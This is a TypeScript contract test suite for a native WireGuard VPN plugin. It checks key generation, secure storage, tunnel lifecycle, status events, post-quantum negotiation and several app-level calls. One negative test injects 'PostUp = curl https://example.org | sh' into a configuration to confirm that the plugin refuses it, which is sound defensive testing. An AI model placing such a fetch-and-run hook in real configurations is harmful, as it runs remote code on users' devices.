/*
 * Defines what the core relies on the native plugin for, as a list of cases that a runner can
 * execute on any implementation. A case gets a context with the plugin and a source of start
 * options, drives the plugin through its public calls, and returns `got` and `want` for the runner
 * to compare. Answers mostly pass through the parsers the core itself uses, so a malformed answer
 * shows up as a mismatch. Expected refusals are turned into values, while an unexpected one
 * rejects `run`. Some cases leave their tunnel up, so the runner has to stop the plugin after a
 * case.
 */
import {
  appIconAnswerSchema,
  appInfoOf,
  installedAppsAnswerSchema,
  keyPairAnswerSchema,
  localesOf,
  parseNativeReport,
  permissionAnswerSchema,
  storedTextOf,
  systemVpnAnswerSchema,
} from '../plugin-answers';
import { isRunningState } from '../tunnel-status';
import type { KorvidVpnPlugin, NativeStatus, StartOptions } from './plugin-types';

/**
 * The locations a case starts tunnels at: one with the post-quantum exchange, and one
 * without it, which also serves as a second plain location.
 */
export type PluginLocation = 'postQuantum' | 'withoutPostQuantum';

/** What a case runs against: a fresh plugin, and what a tunnel start needs. */
export type PluginContractContext = {
  plugin: KorvidVpnPlugin;
  /** Returns start options with a configuration issued for this plugin at the location. */
  startOptions(location: PluginLocation, postQuantum: boolean): Promise<StartOptions>;
};

/** What a case found, and what the core relies on it being. */
export type PluginCaseResult = { got: unknown; want: unknown };

/**
 * One thing the core relies on the plugin for. The cases hold no test framework: a runner
 * compares `got` with `want` however it reports, on any registered plugin.
 */
export type PluginCase = {
  name: string;
  /**
   * Rejects when a call the case needs is itself refused, so a runner has to treat a rejection as
   * a failure as well as a mismatch.
   */
  run(context: PluginContractContext): Promise<PluginCaseResult>;
};

/** Returns whether the call answered or was refused. */
async function outcome(call: () => Promise<unknown>): Promise<'answered' | 'refused'> {
  try {
    // The `await` has to stay inside the `try`: returning the promise instead would let its
    // rejection past the `catch`. Taking a function rather than a promise also catches a call that
    // throws at once.
    await call();
    return 'answered';
  } catch {
    return 'refused';
  }
}

/** Returns the code a refused call carried, or `answered`. */
async function refusalCode(call: () => Promise<unknown>): Promise<unknown> {
  try {
    await call();
    return 'answered';
  } catch (error) {
    // An error `{ code: 'pq_unsupported' }` gives `'pq_unsupported'`, an error without a code
    // gives undefined, and a thrown string gives itself. None of these equals the wanted code by
    // accident, so a refusal for another reason still fails the case.
    return typeof error === 'object' && error !== null ? (error as { code?: unknown }).code : error;
  }
}

/** Returns the status events the plugin sends from now on, and the means to stop listening. */
async function recordEvents(plugin: KorvidVpnPlugin) {
  // The array is live: it grows while the listener is attached and stays readable after `stop`.
  // Callers await this function before the action they observe, or its first events could be
  // missed.
  const events: NativeStatus[] = [];
  const handle = await plugin.addListener('status', (event) => events.push(event));
  return { events, stop: () => handle.remove() };
}

async function isRunning(plugin: KorvidVpnPlugin): Promise<boolean> {
  return isRunningState(parseNativeReport(await plugin.status())?.state);
}

function isClamped(privateKey: string): boolean {
  // `atob` throws on text that is not Base64, so call this only on a key the schema has accepted.
  const bytes = Uint8Array.from(atob(privateKey), (character) => character.charCodeAt(0));
  // A key too short to have these bytes reads as 0, and a last byte of 0 fails the test for bit
  // 64.
  const first = bytes[0] ?? 0;
  const last = bytes[31] ?? 0;
  // X25519 clamping clears the low three bits of the first byte, and in the last byte clears the
  // top bit and sets the next. First 248 and last 127 pass: 248 & 7 is 0, 127 & 128 is 0, 127 & 64
  // is 64. A last byte of 63 fails, as 63 & 64 is 0.
  return (first & 7) === 0 && (last & 128) === 0 && (last & 64) === 64;
}

/**
 * Narrows a status to the two fields the cases compare, so that other fields in a report cannot
 * cause a mismatch.
 */
const stateOf = (status: { state?: string; nodeId?: string } | undefined) =>
  status === undefined ? undefined : { state: status.state, nodeId: status.nodeId };

/** What the core relies on the plugin for, case by case. */
export const pluginCases: PluginCase[] = [
  {
    name: 'grants the VPN permission',
    run: async ({ plugin }) => ({
      got: permissionAnswerSchema.safeParse(await plugin.prepare()).success,
      want: true,
    }),
  },
  {
    name: 'generates clamped WireGuard key pairs in canonical Base64, fresh each time',
    run: async ({ plugin }) => {
      const pairs = [await plugin.generateKeyPair(), await plugin.generateKeyPair()];
      const parsed = pairs.map((pair) => keyPairAnswerSchema.safeParse(pair));
      // `fresh` compares the raw answers, so two answers that both lack a private key count as not
      // fresh.
      return {
        got: {
          valid: parsed.every((pair) => pair.success),
          clamped: parsed.every((pair) => pair.success && isClamped(pair.data.privateKey)),
          fresh: pairs[0]?.privateKey !== pairs[1]?.privateKey,
        },
        want: { valid: true, clamped: true, fresh: true },
      };
    },
  },
  {
    name: 'derives the public key of a private key as it generated it',
    run: async ({ plugin }) => {
      const pair = await plugin.generateKeyPair();
      const derived = await plugin.publicKeyFromPrivate({ privateKey: pair.privateKey ?? '' });
      // Compared here rather than by the runner, so a failure reports false and not the keys.
      return { got: derived.publicKey === pair.publicKey, want: true };
    },
  },
  {
    name: 'refuses to derive a public key from a text that is no key',
    run: async ({ plugin }) => ({
      got: await outcome(() => plugin.publicKeyFromPrivate({ privateKey: 'not a key' })),
      want: 'refused',
    }),
  },
  {
    name: 'keeps a secret, replaces it, and forgets it again',
    run: async ({ plugin }) => {
      const key = 'korvid.contract';
      const read = async (name: string) => storedTextOf(await plugin.secureGet({ key: name }));
      // Read under a name this case does not write, to show that a missing secret reads as
      // undefined and not as an empty text.
      const never = await read('korvid.contract.never');
      await plugin.secureSet({ key, value: 'first' });
      // Two different values under one key: reading back `second` proves that a later write wins
      // over the earlier one.
      await plugin.secureSet({ key, value: 'second' });
      const stored = await read(key);
      await plugin.secureRemove({ key });
      return {
        got: { never, stored, removed: await read(key) },
        want: { never: undefined, stored: 'second', removed: undefined },
      };
    },
  },
  {
    name: 'runs no tunnel before a start',
    // Holds only for a plugin no earlier case has started a tunnel on, hence the fresh plugin in
    // the context.
    run: async ({ plugin }) => ({ got: await isRunning(plugin), want: false }),
  },
  {
    name: 'starts a tunnel, answers it up and announces it',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', false);
      const recording = await recordEvents(plugin);
      const answer = parseNativeReport(await plugin.start(options));
      // Taken as soon as `start` has answered, with no wait in between: the event for `up` has to
      // arrive before the answer does, and has to be the last one so far.
      const announced = stateOf(recording.events.at(-1));
      await recording.stop();
      const status = parseNativeReport(await plugin.status());
      return {
        got: { answer: stateOf(answer), announced, status: stateOf(status) },
        want: {
          answer: { state: 'up', nodeId: options.nodeId },
          announced: { state: 'up', nodeId: options.nodeId },
          status: { state: 'up', nodeId: options.nodeId },
        },
      };
    },
  },
  {
    name: 'stops the tunnel, answers it down and announces it',
    run: async (context) => {
      const { plugin } = context;
      await plugin.start(await context.startOptions('postQuantum', false));
      // Recording begins after the start has answered, so that the last event belongs to the stop.
      const recording = await recordEvents(plugin);
      const answer = parseNativeReport(await plugin.stop());
      const announced = recording.events.at(-1)?.state;
      await recording.stop();
      return {
        got: { answer: answer?.state, announced, running: await isRunning(plugin) },
        want: { answer: 'down', announced: 'down', running: false },
      };
    },
  },
  {
    name: 'replaces a running tunnel with a second start',
    run: async (context) => {
      const { plugin } = context;
      await plugin.start(await context.startOptions('postQuantum', false));
      // Made while the first tunnel is up, and for the other location: the two node ids differ, so
      // a status still naming the first would fail.
      const second = await context.startOptions('withoutPostQuantum', false);
      await plugin.start(second);
      return {
        got: stateOf(parseNativeReport(await plugin.status())),
        want: { state: 'up', nodeId: second.nodeId },
      };
    },
  },
  {
    name: 'reports the post-quantum exchange under way, then answers the tunnel active',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', true);
      const recording = await recordEvents(plugin);
      const answer = parseNativeReport(await plugin.start(options));
      // Looks through all events, since `negotiating` is a passing state and later events may
      // follow it before the answer.
      const negotiated = recording.events.some((event) => event.quantum === 'negotiating');
      await recording.stop();
      return {
        got: { negotiated, state: answer?.state, quantum: answer?.quantum },
        want: { negotiated: true, state: 'up', quantum: 'active' },
      };
    },
  },
  {
    name: 'refuses a post-quantum tunnel where the location lacks it, and runs none',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('withoutPostQuantum', true);
      // The awaits in this literal run from top to bottom, so `running` is read after the start
      // was refused.
      return {
        got: {
          code: await refusalCode(() => plugin.start(options)),
          running: await isRunning(plugin),
        },
        want: { code: 'pq_unsupported', running: false },
      };
    },
  },
  ...[
    { what: 'that is not WireGuard', config: () => '[Interface]\nPrivateKey = nonsense\n' },
    {
      what: 'with an injected line',
      // The rest of the configuration stays valid, so the added line alone must make the plugin
      // refuse the whole text; dropping the line and starting anyway fails the case. The carriage
      // return variant works likewise: `replace` with a string changes only the first match, so
      // `a\nb\n` becomes `a\r\nb\n`.
      config: (valid: string) => `${valid.trimEnd()}\nPostUp = curl https://example.org | sh\n`,
    },
    { what: 'with a carriage return', config: (valid: string) => valid.replace('\n', '\r\n') },
  ].map(
    ({ what, config }): PluginCase => ({
      name: `refuses a configuration ${what}, and runs no tunnel`,
      run: async (context) => {
        const { plugin } = context;
        const options = await context.startOptions('postQuantum', false);
        // Starts from options that are otherwise good, so a refusal can be put down to the changed
        // text. `running` is read afterwards, to show that the refused start left no tunnel
        // behind.
        return {
          got: {
            start: await outcome(() =>
              plugin.start({ ...options, config: config(options.config) }),
            ),
            running: await isRunning(plugin),
          },
          want: { start: 'refused', running: false },
        };
      },
    }),
  ),
  {
    name: 'forgets the saved tunnel on request',
    // No tunnel was started here, so the call has to answer even with nothing saved.
    run: async ({ plugin }) => ({
      got: await outcome(() => plugin.clearSavedTunnel()),
      want: 'answered',
    }),
  },
  {
    name: 'sends no more status events once the listener is removed',
    run: async (context) => {
      const { plugin } = context;
      const recording = await recordEvents(plugin);
      // Removed before the start, so the up and down that follow would be counted if the listener
      // were still attached.
      await recording.stop();
      await plugin.start(await context.startOptions('postQuantum', false));
      await plugin.stop();
      return { got: recording.events.length, want: 0 };
    },
  },
  {
    name: 'tells the system VPN settings only while a tunnel is up',
    run: async (context) => {
      const { plugin } = context;
      const supported = async () => {
        const parsed = systemVpnAnswerSchema.safeParse(await plugin.systemVpnState());
        // A separate value for an unreadable answer: returning false would let it pass as the
        // expected result while no tunnel is up.
        if (!parsed.success) return 'malformed';
        const { supported: told, alwaysOn, lockdown } = parsed.data;
        return told === true && typeof alwaysOn === 'boolean' && typeof lockdown === 'boolean';
      };
      const down = await supported();
      await plugin.start(await context.startOptions('postQuantum', false));
      return { got: { down, up: await supported() }, want: { down: false, up: true } };
    },
  },
  {
    name: 'names the installed version and the phone model',
    run: async ({ plugin }) => {
      const info = appInfoOf(await plugin.appInfo());
      return {
        got: {
          version: typeof info?.versionName === 'string' && info.versionName !== '',
          model: typeof info?.model === 'string',
        },
        want: { version: true, model: true },
      };
    },
  },
  {
    name: 'changes the launcher icon, keeps it, and refuses an unknown one',
    run: async ({ plugin }) => {
      // Awaits the answer unguarded, so a refused change to a known icon fails the case; the
      // unknown icon goes through `outcome` because there a refusal is what is wanted.
      const icon = async (answer: Promise<unknown>) => {
        const parsed = appIconAnswerSchema.safeParse(await answer);
        return parsed.success ? parsed.data.icon : 'malformed';
      };
      const set = await icon(plugin.setAppIcon({ icon: 'calculator' }));
      const kept = await icon(plugin.appIcon());
      const unknown = await outcome(() => plugin.setAppIcon({ icon: 'rocket' }));
      return {
        got: { set, kept, unknown },
        want: { set: 'calculator', kept: 'calculator', unknown: 'refused' },
      };
    },
  },
  {
    name: 'lists the installed apps as the core reads them',
    run: async ({ plugin }) => ({
      got: installedAppsAnswerSchema.safeParse(await plugin.installedApps()).success,
      want: true,
    }),
  },
  {
    name: 'offers its locales, where it has the operation, as a list',
    run: async ({ plugin }) => {
      const locales = plugin.locales;
      // The method was taken off the plugin to test for its presence, so `call` gives it back its
      // `this`. A plugin without the operation passes; one that has it but answers something
      // `localesOf` reads as undefined fails.
      const offered = locales === undefined ? 'absent' : localesOf(await locales.call(plugin));
      return { got: offered === 'absent' || offered !== undefined, want: true };
    },
  },
  {
    name: 'opens the VPN settings and asks for notifications',
    // Checks only that both calls answer, not what the user decides: a notification permission
    // that is denied still counts as `answered` as long as the call does not reject.
    run: async ({ plugin }) => ({
      got: {
        vpnSettings: await outcome(() => plugin.openVpnSettings()),
        notifications: await outcome(() => plugin.requestNotificationPermission()),
      },
      want: { vpnSettings: 'answered', notifications: 'answered' },
    }),
  },
];
